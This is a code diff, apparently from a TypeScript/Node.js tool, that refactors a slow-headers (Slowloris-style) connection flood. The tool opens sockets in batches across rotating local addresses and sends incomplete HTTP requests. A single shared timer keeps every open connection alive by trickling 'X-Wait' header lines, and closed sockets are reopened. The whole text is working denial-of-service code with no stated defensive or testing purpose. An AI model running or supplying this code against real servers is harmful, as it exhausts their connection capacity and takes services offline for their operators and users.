@@ -56,20 +56,17 @@ async function main(): Promise<void> {
       localAddress: addresses[n % addresses.length],
     });
     let openedAt = 0;
-    let drip: NodeJS.Timeout | undefined;
     socket.on('connect', () => {
       openedAt = performance.now();
       result.opened++;
       open.add(socket);
       result.mostOpen = Math.max(result.mostOpen, open.size);
       socket.write(`GET / HTTP/1.1\r\nHost: ${host}\r\n`);
-      drip = setInterval(() => socket.write(`X-Wait-${n}: 1\r\n`), DRIP_MS);
     });
     socket.on('error', () => {
       if (openedAt === 0) result.errors++;
     });
     socket.on('close', () => {
-      clearInterval(drip);
       open.delete(socket);
       if (stopping) return;
       if (openedAt > 0) {
@@ -79,6 +76,12 @@ async function main(): Promise<void> {
       setTimeout(() => start(n), pauseMs);
     });
   };
+
+  // One timer for every connection's next header line.
+  const drip = setInterval(() => {
+    for (const socket of open) socket.write('X-Wait: 1\r\n');
+  }, DRIP_MS);
+  drip.unref();
 
   // Opened in batches, as fast as the machine takes them.
   for (let n = 0; n < total; n += BATCH) {
